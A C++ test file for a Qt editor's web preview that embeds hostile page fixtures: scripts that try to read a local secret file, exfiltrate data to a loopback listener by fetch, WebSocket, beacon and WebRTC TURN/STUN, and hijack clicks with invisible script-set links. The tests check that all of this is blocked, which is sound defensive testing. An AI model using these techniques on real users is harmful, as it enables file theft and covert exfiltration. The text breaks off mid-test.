// The preview page with the real browser: a saved page, an unnamed
// document, a mapped folder with parameters, and closing during a load.
// Kept few and bounded: local pages only, every wait has a time limit.
#include <gtest/gtest.h>

#include "core/editor/SynEdit.h"
#include "app/document/DocumentWindow.h"
#include "app/preview/PreviewPage.h"
#include "app/mainwindow/MainWindow.h"
#include "platform/CodePage.h"
#include "platform/OpenAddress.h"
#include "platform/Registry.h"
#include "tests/support/TestEnv.h"
#include "tools/CodeCheck.h"

#include <QAction>
#include <QApplication>
#include <QComboBox>
#include <QDeadlineTimer>
#include <QDir>
#include <QImage>
#include <QTcpServer>
#include <QTcpSocket>
#include <QNetworkDatagram>
#include <QNetworkInterface>
#include <QUdpSocket>
#include <QUrl>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QListWidget>
#include <QMenu>
#include <QPointer>
#include <QPrinter>
#include <QProcess>
#include <QTest>
#include <QTimer>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <QWebEngineView>
#include <functional>
#include <memory>
#include <vector>

using namespace zkl;
using zkl::test::MessageRecorder;

namespace {

using zkl::test::WaitFor;

class PreviewPageTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(prog_.isValid());
        qputenv("ZKL_PROGRAM_DIR", prog_.path().toLocal8Bit());
        TRegistry().DeleteKey(QStringLiteral("\\Software\\Orlund\\ZKL"));
        main_ = std::make_unique<TfmZKLMain>();
        main_->FormCreate();
        main_->FormShow();
        // No Save As dialog for the unnamed document.
        main_->AppOptions.SaveForPreview = false;
    }
    void TearDown() override
    {
        main_.reset();
        qunsetenv("ZKL_PROGRAM_DIR");
    }

    QString WriteFile(const QString& name, const QByteArray& bytes)
    {
        const QString path = docs_.filePath(name);
        QFile f(path);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
        return path;
    }
    TfmEditor* Open(const QString& path)
    {
        main_->CreateDocWindow(false, path);
        return main_->ActiveDocWindow();
    }
    // Opens a file in a shown, maximised window and previews it: null unless
    // the load and its one refresh are done.
    TfmEditor* PreviewShown(const QString& path)
    {
        TfmEditor* w = Open(path);
        if (!w)
            return nullptr;
        main_->resize(900, 700);
        main_->show();
        w->showMaximized();
        if (!QTest::qWaitForWindowExposed(main_.get()))
            return nullptr;
        w->SetPage(1);
        if (!WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }))
            return nullptr;
        return w;
    }
    // Runs `pass` with the page's scripts on, then off; it hands back in
    // `settings` those of the page it showed. They are the profile's, shared
    // by every preview, so they are on again at the end whatever the outcome;
    // a pass that fails outright ends the test.
    void WithScriptsOnAndOff(const std::function<void(bool scripts, QWebEngineSettings*& settings)>& pass)
    {
        QWebEngineSettings* settings = nullptr;
        const std::shared_ptr<void> restore(nullptr, [&settings](void*) {
            if (settings)
                settings->setAttribute(QWebEngineSettings::JavascriptEnabled, true);
        });
        for (const bool scripts : {true, false}) {
            SCOPED_TRACE(scripts ? "scripts on" : "scripts off");
            if (!scripts) {
                ASSERT_NE(settings, nullptr);
                settings->setAttribute(QWebEngineSettings::JavascriptEnabled, false);
            }
            pass(scripts, settings);
            if (HasFatalFailure())
                return;
        }
    }

    QTemporaryDir prog_;
    QTemporaryDir docs_;
    std::unique_ptr<TfmZKLMain> main_;
};

} // namespace

TEST_F(PreviewPageTest, UnnamedNoticeThenSavedPageLoadsRefreshesOnceSavesAndPrints)
{
    TfmEditor* unnamed = main_->ActiveDocWindow();
    ASSERT_NE(unnamed, nullptr);
    ASSERT_TRUE(unnamed->FileName.isEmpty());
    // Editing only never starts the browser.
    EXPECT_EQ(unnamed->Preview->WebBrowser, nullptr);
    EXPECT_EQ(unnamed->BrowseHistory, QStringList{QStringLiteral("about:blank")});

    unnamed->SetPage(1);
    EXPECT_EQ(unnamed->Preview->cbURLs->currentText(), QStringLiteral("about:Документ%20не%20сохранялся!"));
    EXPECT_EQ(unnamed->BrowseHistory.last(), QStringLiteral("about:Документ%20не%20сохранялся!"));
    ASSERT_NE(unnamed->Preview->WebBrowser, nullptr);
    ASSERT_TRUE(WaitFor([&] { return unnamed->Preview->LoadsFinished() >= 1 && !unnamed->Preview->Loading(); }));
    QString text;
    unnamed->Preview->WebBrowser->page()->toPlainText([&](const QString& t) { text = t; });
    ASSERT_TRUE(WaitFor([&] { return !text.isEmpty(); }));
    EXPECT_TRUE(text.contains(QStringLiteral("Документ не сохранялся!")));
    EXPECT_EQ(unnamed->Preview->RefreshesDone(), 0);

    const QString path = WriteFile(QStringLiteral("page.html"),
                                   EncodeCp1251(QStringLiteral("<html><head><meta charset=\"windows-1251\"><title>Заголовок</title></head><body>Тело</body></html>")));
    TfmEditor* w = Open(path);
    ASSERT_NE(w, nullptr);
    ASSERT_EQ(w->FileName, path);
    w->SetPage(1);
    EXPECT_EQ(w->Preview->cbURLs->currentText(), path);
    EXPECT_EQ(main_->windowTitle(), QStringLiteral("Zelkora - [Заголовок]"));
    // The first load and the one refresh that follows it, never a second.
    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && w->Preview->LoadsFinished() >= 2 && !w->Preview->Loading(); }));
    const int loads = w->Preview->LoadsFinished();
    WaitFor([] { return false; }, 400);
    EXPECT_EQ(w->Preview->RefreshesDone(), 1);
    EXPECT_EQ(w->Preview->LoadsFinished(), loads);
    EXPECT_EQ(w->Preview->WebBrowser->page()->title().toStdString(), "Заголовок");
    EXPECT_EQ(w->PageSize, QFileInfo(path).size());
    // The loaded file is the document: the size is shown fresh.
    EXPECT_EQ(w->lbPageSize->palette().color(QPalette::WindowText), QApplication::palette().color(QPalette::WindowText));

    // Saving the page: our own save is let through and reported, and
    // leaves no download folder behind in a home that had none.
    QTemporaryDir home;
    ASSERT_TRUE(home.isValid());
    const QByteArray ownHome = qgetenv("HOME");
    qputenv("HOME", home.path().toLocal8Bit());
    int saved = -1;
    w->Preview->SaveHtmlTo(docs_.filePath(QStringLiteral("saved.html")), [&](bool ok) { saved = ok; });
    ASSERT_TRUE(WaitFor([&] { return saved != -1; }));
    qputenv("HOME", ownHome);
    EXPECT_EQ(saved, 1);
    EXPECT_TRUE(QFileInfo(docs_.filePath(QStringLiteral("saved.html"))).size() > 0);
    EXPECT_EQ(QDir(home.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), QStringList());
    {
        MessageRecorder boxes;
        int failed = -1;
        // A file stands where the folder should be: no one can write there, root neither.
        w->Preview->SaveHtmlTo(path + QStringLiteral("/x.html"), [&](bool ok) { failed = ok; });
        ASSERT_TRUE(WaitFor([&] { return failed != -1; }));
        EXPECT_EQ(failed, 0);
        ASSERT_EQ(boxes.shown().size(), 1u);
        EXPECT_EQ(boxes.shown()[0].text, QStringLiteral("Не удалось сохранить HTML-страницу!"));
    }
    // The browser prints asynchronously; the window cannot close meanwhile,
    // and a second print asked for meanwhile (a second print preview) is
    // refused at once instead of waiting inside the first one's wait.
    QPrinter printer(QPrinter::HighResolution);
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(docs_.filePath(QStringLiteral("page.pdf")));
    QPrinter second(QPrinter::HighResolution);
    second.setOutputFormat(QPrinter::PdfFormat);
    second.setOutputFileName(docs_.filePath(QStringLiteral("second.pdf")));
    bool closedWhilePrinting = true;
    bool secondPrinted = true;
    QTimer::singleShot(0, w, [&] {
        closedWhilePrinting = w->close();
        secondPrinted = w->Preview->PrintAndWait(&second, 90000);
    });
    EXPECT_TRUE(w->Preview->PrintAndWait(&printer, 90000));
    EXPECT_FALSE(closedWhilePrinting);
    EXPECT_FALSE(secondPrinted);
    EXPECT_GT(QFileInfo(docs_.filePath(QStringLiteral("page.pdf"))).size(), 0);

    // Back to the editor: about:blank is current again, later entries stay.
    w->SetPage(0);
    EXPECT_TRUE(WaitFor([&] { return w->BrowseHistoryIndex == 0; }));
    EXPECT_EQ(w->BrowseHistory, (QStringList{QStringLiteral("about:blank"), path}));

    // The drop-downs of "Назад" and "Вперед" follow the history as it
    // changes: filled before they show, never rebuilt while they show.
    auto texts = [](QMenu* menu) {
        QStringList out;
        for (QAction* a : menu->actions())
            out << a->text();
        return out;
    };
    QMenu* forward = w->Preview->pmHistoryForward;
    EXPECT_EQ(texts(forward), QStringList{path});
    const QList<QAction*> items = forward->actions();
    forward->popup(QPoint(10, 10));
    ASSERT_TRUE(QTest::qWaitForWindowExposed(forward));
    EXPECT_EQ(forward->actions(), items);
    QTest::mouseMove(forward, forward->actionGeometry(items.first()).center());
    w->SetPage(1); // the page again: nothing is ahead of it any more
    EXPECT_TRUE(WaitFor([&] { return w->BrowseHistoryIndex == 1 && !w->Preview->Loading(); }));
    EXPECT_EQ(forward->actions(), items);
    forward->close();
    EXPECT_TRUE(WaitFor([&] { return forward->actions().isEmpty(); }, test::kLoadedWaitMs));
    EXPECT_EQ(texts(w->Preview->pmHistoryBack), QStringList{QStringLiteral("about:blank")});
}

TEST_F(PreviewPageTest, MappedFolderGivesWebAddressAndParametersAreSplit)
{
    main_->AppOptions.ReplaceAddrs = true;
    main_->ReplaceAddrsList = {{docs_.path() + u'/', QStringLiteral("http://127.0.0.1:9/site/")}};
    const QString path = WriteFile(QStringLiteral("a?b.html"), "<p>x</p>");
    TfmEditor* w = Open(path);
    ASSERT_NE(w, nullptr);
    MessageRecorder boxes;
    w->SetPage(1);
    EXPECT_TRUE(boxes.shown().empty());
    EXPECT_EQ(w->Preview->cbURLs->currentText(), QStringLiteral("http://127.0.0.1:9/site/a%3Fb.html"));
    // The "?" of the file name is no query.
    EXPECT_EQ(w->Preview->lbInput->count(), 0);

    w->Preview->cbURLs->setEditText(QStringLiteral("http://127.0.0.1:9/site/p.php?q=a%26b&n=%FF+1"));
    w->Preview->NavigateAddress();
    ASSERT_TRUE(WaitFor([&] { return w->Preview->ParamItems().size() == 3; }));
    EXPECT_EQ(w->Preview->ParamItems(), (QStringList{QStringLiteral("b"), QStringLiteral("n=я 1"), QStringLiteral("q=a")}));
    // Sent again: values encoded as designed, names never.
    w->Preview->dxParamsExecClick();
    EXPECT_EQ(w->Preview->cbURLs->currentText(), QStringLiteral("http://127.0.0.1:9/site/p.php?b&n=%FF+1&q=a"));
    WaitFor([&] { return !w->Preview->Loading(); }, 5000);
}

TEST_F(PreviewPageTest, ClosingDuringALoadNeverCrashes)
{
    QByteArray big = "<html><body>";
    for (int i = 0; i < 20000; ++i)
        big += "<p>строка " + QByteArray::number(i) + "</p>";
    big += "</body></html>";
    const QString path = WriteFile(QStringLiteral("big.html"), big);
    for (int round = 0; round < 2; ++round) {
        TfmEditor* w = Open(path);
        ASSERT_NE(w, nullptr);
        QPointer<TfmEditor> guard(w);
        w->SetPage(1);
        if (round == 1)
            WaitFor([&] { return w->Preview->Loading(); }, 5000);
        w->close();
        ASSERT_TRUE(WaitFor([&] { return guard.isNull(); }, test::kLoadedWaitMs));
    }
    // The main window and the other documents carry on.
    ASSERT_NE(main_->ActiveDocWindow(), nullptr);
    WaitFor([] { return false; }, 200);
}

namespace {

// A listener on the loopback that counts who connects; as a tiny web server
// it answers every request with `body` (when given).
class TLoopbackListener : public QObject {
public:
    explicit TLoopbackListener(QByteArray body = {}, const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
        : body_(std::move(body))
    {
        server_.listen(address);
        QObject::connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* s = server_.nextPendingConnection()) {
                ++connections;
                QObject::connect(s, &QTcpSocket::readyRead, s, [this, s] {
                    const QByteArray request = s->readAll();
                    raw += request;
                    requests << QString::fromLatin1(request.left(request.indexOf('\r')));
                    if (!body_.isEmpty()) {
                        s->write("HTTP/1.0 200 OK\r\nContent-Type: text/html; charset=utf-8\r\nConnection: close\r\n\r\n" + body_);
                        s->disconnectFromHost();
                    }
                });
                QObject::connect(s, &QTcpSocket::disconnected, s, &QObject::deleteLater);
            }
        });
    }
    quint16 Port() const { return server_.serverPort(); }
    int connections = 0;
    QStringList requests;
    QByteArray raw; // every byte received, headers included

private:
    QTcpServer server_;
    QByteArray body_;
};

// A UDP socket on the loopback that counts the datagrams it gets (a STUN
// server a page's peer connection would ask).
class TLoopbackDatagrams {
public:
    explicit TLoopbackDatagrams(const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
    {
        socket_.bind(address, 0);
        QObject::connect(&socket_, &QUdpSocket::readyRead, &socket_, [this] {
            while (socket_.hasPendingDatagrams()) {
                socket_.receiveDatagram();
                ++datagrams;
            }
        });
    }
    quint16 Port() const { return socket_.localPort(); }
    int datagrams = 0;

private:
    QUdpSocket socket_;
};

QString RunScript(QWebEnginePage* page, const QString& script, quint32 world = QWebEngineScript::MainWorld)
{
    QString out;
    bool done = false;
    page->runJavaScript(script, world, [&](const QVariant& v) {
        out = v.toString();
        done = true;
    });
    WaitFor([&] { return done; }, 10000);
    return out;
}

// This machine's addresses a page could reach: the loopback and, when the
// machine has one, an address of another interface.
QList<QHostAddress> MachineAddresses()
{
    QList<QHostAddress> out{QHostAddress(QHostAddress::LocalHost)};
    for (const QHostAddress& a : QNetworkInterface::allAddresses()) {
        if (a.protocol() == QAbstractSocket::IPv4Protocol && !a.isLoopback()) {
            out << a;
            break;
        }
    }
    return out;
}

// A TCP and a UDP listener on each of the machine's addresses: what a page
// would reach on this machine or, through it, beyond.
struct TMachineListeners {
    TMachineListeners()
    {
        for (const QHostAddress& a : MachineAddresses()) {
            tcp.push_back(std::make_unique<TLoopbackListener>(QByteArray(), a));
            udp.push_back(std::make_unique<TLoopbackDatagrams>(a));
        }
    }
    bool Listening() const
    {
        for (const auto& l : tcp)
            if (!l->Port())
                return false;
        for (const auto& u : udp)
            if (!u->Port())
                return false;
        return true;
    }
    // The page's TURN (TCP) and STUN (UDP) servers: every listener, and a
    // host name the engine would have to look up.
    QString IceServers(const QString& user) const
    {
        QStringList servers;
        const QList<QHostAddress> addresses = MachineAddresses();
        for (size_t i = 0; i < tcp.size(); ++i) {
            const QString host = addresses[int(i)].toString();
            servers << QStringLiteral("{ urls: 'turn:%1:%2?transport=tcp', username: '%3', credential: 'x' }")
                           .arg(host).arg(tcp[i]->Port()).arg(user)
                    << QStringLiteral("{ urls: 'stun:%1:%2' }").arg(host).arg(udp[i]->Port());
        }
        servers << QStringLiteral("{ urls: 'turn:zkl-wall-check.example:%1?transport=tcp', username: '%2', credential: 'x' }")
                       .arg(tcp[0]->Port()).arg(user);
        return QStringLiteral("[%1]").arg(servers.join(QStringLiteral(", ")));
    }
    // What reached the listeners, empty when nothing did.
    QString Reached() const
    {
        QString out;
        for (const auto& l : tcp)
            if (l->connections)
                out += QStringLiteral("tcp %1: %2 ").arg(l->Port()).arg(QString::fromLatin1(l->raw.toPercentEncoding()));
        for (const auto& u : udp)
            if (u->datagrams)
                out += QStringLiteral("udp %1: %2 datagrams ").arg(u->Port()).arg(u->datagrams);
        return out;
    }
    std::vector<std::unique_ptr<TLoopbackListener>> tcp;
    std::vector<std::unique_ptr<TLoopbackDatagrams>> udp;
};

} // namespace

TEST_F(PreviewPageTest, LocalPageReadsNoOtherFileAndReachesNoNetworkButLoadsItsOwnFiles)
{
    TLoopbackListener listener;
    ASSERT_TRUE(listener.Port() != 0);
    const QString port = QString::number(listener.Port());
    // A secret beside the site folder, and the site's own files.
    const QString secret = WriteFile(QStringLiteral("secret.txt"), "TOP-SECRET-42");
    ASSERT_TRUE(QDir(docs_.path()).mkdir(QStringLiteral("site")));
    const QString secretUrl = QUrl::fromLocalFile(secret).toString();
    WriteFile(QStringLiteral("site/beside.js"), "window.besideRan = 1;");
    WriteFile(QStringLiteral("site/beside.css"), "body { margin-left: 37px; }");
    WriteFile(QStringLiteral("site/frame.html"), "<script>parent.postMessage('frame-loaded', '*');</script>");
    {
        QImage picture(5, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("site/pic.png"))));
    }
    const QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>start</title>
<link rel="stylesheet" href="beside.css"><script src="beside.js"></script></head><body>
<a href="http://127.0.0.1:PORT/clicked" style="position:absolute;left:0;top:0;width:200px;height:100px;display:block">go</a>
<img id="pic" src="pic.png"><img src="http://127.0.0.1:PORT/img.png">
<iframe src="frame.html"></iframe><iframe src="http://127.0.0.1:PORT/frame"></iframe>
<script>
var R = {};
addEventListener('message', function (e) { if (e.data === 'frame-loaded') R.frame = 'loaded'; });
function xhr(key, url) {
  try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); R[key] = 'read:' + x.responseText; }
  catch (e) { R[key] = 'refused'; }
}
function get(key, url) {
  fetch(url).then(function (r) { return r.text(); }).then(function (t) { R[key] = 'read:' + t; }, function () { R[key] = 'refused'; });
}
// A frame that did not load, or whose text cannot be read, is refused.
function frame(key, url) {
  var f = document.createElement('iframe');
  f.onload = function () {
    try { R[key] = 'read:' + f.contentDocument.body.innerText; } catch (e) { R[key] = 'refused'; }
  };
  setTimeout(function () { if (!(key in R)) R[key] = 'refused'; }, 3000);
  f.src = url;
  document.body.appendChild(f);
}
var other = location.href.replace(/[^/]*$/, '../secret.txt');
xhr('xhrSecret', 'SECRET'); xhr('xhrOther', other); xhr('xhrNet', 'http://127.0.0.1:PORT/x');
get('fetchSecret', 'SECRET'); get('fetchOther', other); get('fetchNet', 'http://127.0.0.1:PORT/f');
frame('frameSecret', 'SECRET'); frame('frameOther', other);
try {
  var ws = new WebSocket('ws://127.0.0.1:PORT/?s=' + encodeURIComponent(document.title));
  ws.onopen = function () { R.ws = 'open'; }; ws.onerror = function () { R.ws = 'refused'; };
} catch (e) { R.ws = 'refused'; }
navigator.sendBeacon && navigator.sendBeacon('http://127.0.0.1:PORT/beacon', 'x');
</script></body></html>)")
                             .replace(QStringLiteral("PORT"), port)
                             .replace(QStringLiteral("SECRET"), secretUrl);
    const QString path = WriteFile(QStringLiteral("site/page.html"), page.toUtf8());
    TfmEditor* w = Open(path);
    ASSERT_NE(w, nullptr);
    w->SetPage(1);
    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() == 1 && !w->Preview->Loading(); }));
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    const QString keys = QStringLiteral(
        "['frame','xhrSecret','xhrOther','xhrNet','fetchSecret','fetchOther','fetchNet','ws','frameSecret','frameOther']");
    ASSERT_TRUE(WaitFor([&] {
        return RunScript(view, keys + QStringLiteral(".every(function (k) { return k in R; })")) == QStringLiteral("true");
    })) << RunScript(view, QStringLiteral("JSON.stringify(R)")).toStdString();
    WaitFor([] { return false; }, 500); // a late connection would show now
    const QString results = RunScript(view, QStringLiteral("JSON.stringify(R)"));
    EXPECT_FALSE(results.contains(QStringLiteral("TOP-SECRET"))) << results.toStdString();
    for (const char* key : {"xhrSecret", "xhrOther", "xhrNet", "fetchSecret", "fetchOther", "fetchNet", "ws", "frameSecret",
                            "frameOther"})
        EXPECT_EQ(RunScript(view, QStringLiteral("R.%1").arg(QLatin1String(key))), QStringLiteral("refused")) << key;
    EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
    // The page's own files still load: picture, script, style and frame.
    EXPECT_EQ(RunScript(view, QStringLiteral("String(document.getElementById('pic').naturalWidth)")), QStringLiteral("5"));
    EXPECT_EQ(RunScript(view, QStringLiteral("String(window.besideRan)")), QStringLiteral("1"));
    EXPECT_EQ(RunScript(view, QStringLiteral("getComputedStyle(document.body).marginLeft")), QStringLiteral("37px"));
    EXPECT_EQ(RunScript(view, QStringLiteral("R.frame")), QStringLiteral("loaded"));

    // A script that sends the page away is stopped; nothing connects.
    view->runJavaScript(QStringLiteral("location.href = 'http://127.0.0.1:%1/away?' + document.title;").arg(port));
    WaitFor([] { return false; }, 1500);
    EXPECT_EQ(listener.connections, 0);
    EXPECT_TRUE(IsLocalPageUrl(view->url())) << view->url().toString().toStdString();
    EXPECT_EQ(w->Preview->cbURLs->currentText(), path);

    // The user's own click on a link still leaves for the web.
    QWidget* surface = w->Preview->WebBrowser->focusProxy();
    ASSERT_NE(surface, nullptr);
    main_->resize(900, 700);
    main_->show();
    w->showMaximized();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(main_.get()));
    ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 200; }, test::kLoadedWaitMs));
    WaitFor([] { return false; }, 300);
    QTest::mouseMove(surface, QPoint(20, 20));
    WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("/clicked")); }, 3000);
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(20, 20));
    EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET /clicked")); }, test::kLoadedWaitMs))
        << listener.requests.join(u'|').toStdString();
}

// A hostile page of unknown origin: it reads nothing outside its own folder
// (scripts, pictures, frames, a link planted in the folder), makes no peer
// connection from any frame, and a script that sends it away after a click
// on blank space goes nowhere; the user's own click on a link still leaves.
TEST_F(PreviewPageTest, LocalPageReadsOnlyItsFolderMakesNoPeerConnectionsAndLeavesOnlyByALink)
{
    TLoopbackListener listener;
    TLoopbackDatagrams stun;
    ASSERT_TRUE(listener.Port() != 0);
    ASSERT_TRUE(stun.Port() != 0);
    WriteFile(QStringLiteral("outside.js"), "window.outsideRan = 1;");
    WriteFile(QStringLiteral("outside.html"), "<script>parent.postMessage('outside-frame', '*');</script>");
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/sub")));
    {
        QImage picture(5, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("outside.png"))));
        ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("site/sub/inside.png"))));
    }
    ASSERT_TRUE(QFile::link(docs_.filePath(QStringLiteral("outside.png")), docs_.filePath(QStringLiteral("site/link.png"))));
    const QString peer = QStringLiteral(R"(function peer(win, tag, report) {
  try {
    var PC = win.RTCPeerConnection || win.webkitRTCPeerConnection;
    if (!PC) { report(tag, 'none'); return; }
    var pc = new PC({ iceServers: [{ urls: 'turn:127.0.0.1:PORT?transport=tcp', username: 'EXFIL-' + tag, credential: 'x' },
                                   { urls: 'stun:127.0.0.1:UPORT' }] });
    pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
    report(tag, 'made');
  } catch (e) { report(tag, 'refused'); }
})");
    const QString framed = QStringLiteral("<script>%1; peer(window, 'TAG', function (t, v) { parent.postMessage('pc' + t + ':' + v, '*'); });</script>")
                               .arg(peer);
    QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>start</title>
<script src="../outside.js"></script></head><body style="height:600px">
<a id="link" href="http://127.0.0.1:PORT/clicked" style="position:absolute;left:0;top:0;width:200px;height:100px;display:block">go</a>
<img id="outpic" src="../outside.png"><img id="linkpic" src="link.png"><img id="inpic" src="sub/inside.png">
<div id="box" style="display:none"><iframe src="../outside.html"></iframe>
<iframe srcdoc="SRCDOC"></iframe><iframe src="DATAURL"></iframe></div>
<script>
var R = {};
addEventListener('message', function (e) {
  if (e.data === 'outside-frame') R.outsideFrame = 'loaded';
  var m = /^pc(\w+):(\w+)$/.exec(e.data); if (m) R['pc' + m[1]] = m[2];
});
PEER
function report(t, v) { R['pc' + t] = v; }
peer(window, 'Main', report);
var box = document.getElementById('box');
var blank = document.createElement('iframe'); box.appendChild(blank);
peer(blank.contentWindow, 'Blank', report);
var holder = document.createElement('div'); box.appendChild(holder);
holder.innerHTML = '<iframe></iframe>';
peer(frames[frames.length - 1], 'Indexed', report);
peer(frames[frames.length - 1].document.body.appendChild(document.createElement('iframe')).contentWindow, 'Nested', report);
document.addEventListener('click', function (e) {
  if (!e.target.closest('a')) { R.blankClicks = (R.blankClicks || 0) + 1;
    setTimeout(function () { location.href = 'http://127.0.0.1:PORT/away'; }, 100); }
});
</script></body></html>)");
    page.replace(QStringLiteral("SRCDOC"), QString(framed).replace(QStringLiteral("TAG"), QStringLiteral("Srcdoc")).toHtmlEscaped());
    page.replace(QStringLiteral("DATAURL"),
                 QStringLiteral("data:text/html,")
                     + QString::fromLatin1(QUrl::toPercentEncoding(QString(framed).replace(QStringLiteral("TAG"), QStringLiteral("Data")))));
    page.replace(QStringLiteral("PEER"), peer);
    page.replace(QStringLiteral("UPORT"), QString::number(stun.Port()));
    page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
    const QString path = WriteFile(QStringLiteral("site/page.html"), page.toUtf8());
    TfmEditor* w = PreviewShown(path);
    ASSERT_NE(w, nullptr);
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    ASSERT_TRUE(WaitFor([&] {
        return RunScript(view, QStringLiteral("['pcMain','pcBlank','pcIndexed','pcNested','pcSrcdoc','pcData'].every(function (k) { return k in R; })"))
            == QStringLiteral("true");
    })) << RunScript(view, QStringLiteral("JSON.stringify(R)")).toStdString();
    WaitFor([] { return false; }, 2000); // ICE gathering and late connections would show now
    for (const char* key : {"pcMain", "pcBlank", "pcIndexed", "pcNested", "pcSrcdoc", "pcData"})
        EXPECT_EQ(RunScript(view, QStringLiteral("R.%1").arg(QLatin1String(key))).toStdString(), "none") << key;
    EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
    EXPECT_EQ(stun.datagrams, 0);
    EXPECT_EQ(RunScript(view, QStringLiteral("String(window.outsideRan)")), QStringLiteral("undefined"));
    EXPECT_EQ(RunScript(view, QStringLiteral("String(R.outsideFrame)")), QStringLiteral("undefined"));
    EXPECT_EQ(RunScript(view, QStringLiteral("String(document.getElementById('outpic').naturalWidth)")), QStringLiteral("0"));
    EXPECT_EQ(RunScript(view, QStringLiteral("String(document.getElementById('linkpic').naturalWidth)")), QStringLiteral("0"));
    EXPECT_EQ(RunScript(view, QStringLiteral("String(document.getElementById('inpic').naturalWidth)")), QStringLiteral("5"));

    // A click on blank space arms the script: it goes nowhere.
    QWidget* surface = w->Preview->WebBrowser->focusProxy();
    ASSERT_NE(surface, nullptr);
    ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 200; }, test::kLoadedWaitMs));
    QTest::mouseMove(surface, QPoint(400, 300));
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(400, 300));
    ASSERT_TRUE(WaitFor([&] { return RunScript(view, QStringLiteral("String(R.blankClicks)")) == QStringLiteral("1"); }, test::kLoadedWaitMs));
    WaitFor([] { return false; }, 1500);
    EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
    EXPECT_TRUE(IsLocalPageUrl(view->url())) << view->url().toString().toStdString();

    // The user's own click on the link leaves for the web.
    QTest::mouseMove(surface, QPoint(20, 20));
    WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("/clicked")); }, 3000);
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(20, 20));
    EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET /clicked")); }, test::kLoadedWaitMs))
        << listener.requests.join(u'|').toStdString();
    EXPECT_FALSE(listener.requests.join(u'|').contains(QStringLiteral("/away")));
    // Nothing of the folder travels with the user's click (no referrer).
    EXPECT_FALSE(listener.raw.contains(QFileInfo(docs_.path()).fileName().toUtf8())) << listener.raw.toStdString();
}

// A link whose address a script set or changed is not the user's choice: a
// click on it goes nowhere, wherever it is, and the address the page reads
// names no folder of the disk, only the page's own file.
TEST_F(PreviewPageTest, ScriptSetLinkGoesNowhereAndThePageSeesNoFolderPath)
{
    struct Case {
        const char* name;
        const char* body;
        QPoint click;
    };
    // Each case moves the mouse to a point of its own: the view tells no
    // hover for a mouse that did not move.
    const Case cases[] = {
        // A transparent link over the whole page, its address set by script.
        {"set", R"(<a id="link" href="#" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
<script>document.getElementById('link').href = 'http://127.0.0.1:PORT/full-link?where=' + encodeURIComponent(location.href);</script>)",
         QPoint(350, 250)},
        // Addresses written in a comment and a script string, one of them set on a link by a script.
        {"comment", R"(<!-- <a href="http://127.0.0.1:PORT/chosen-0"> <a href="http://127.0.0.1:PORT/chosen-1"> -->
<a id="link" href="#" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
<script>var s = '<a href="http://127.0.0.1:PORT/chosen-1">';
document.getElementById('link').href = 'http://127.0.0.1:PORT/chosen-' + (location.href.length & 1);</script>)",
         QPoint(340, 240)},
        // A link given the address another link of the file writes.
        {"another", R"(<a href="http://127.0.0.1:PORT/chosen-1" style="display:none">hidden</a>
<a id="link" href="http://127.0.0.1:PORT/chosen-0" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
<script>document.getElementById('link').href = document.links[0].href;</script>)",
         QPoint(330, 230)},
        // A link a script made with an address the file writes elsewhere.
        {"added", R"(<a href="http://127.0.0.1:PORT/chosen-1" style="display:none">hidden</a><span id="link"></span>
<script>var a = document.createElement('a'); a.href = document.links[0].href;
a.style.cssText = 'position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0';
document.body.insertBefore(a, document.body.firstChild);</script>)",
         QPoint(320, 220)},
        // A link written in the page whose address a script extended (the fragment too reaches the page left for).
        {"changed", R"(<a id="link" href="http://127.0.0.1:PORT/written" style="position:absolute;left:0;top:0;width:300px;height:200px;display:block">go</a>
<script>document.getElementById('link').href += '#' + encodeURIComponent(location.href);</script>)",
         QPoint(20, 20)},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TLoopbackListener listener;
        ASSERT_TRUE(listener.Port() != 0);
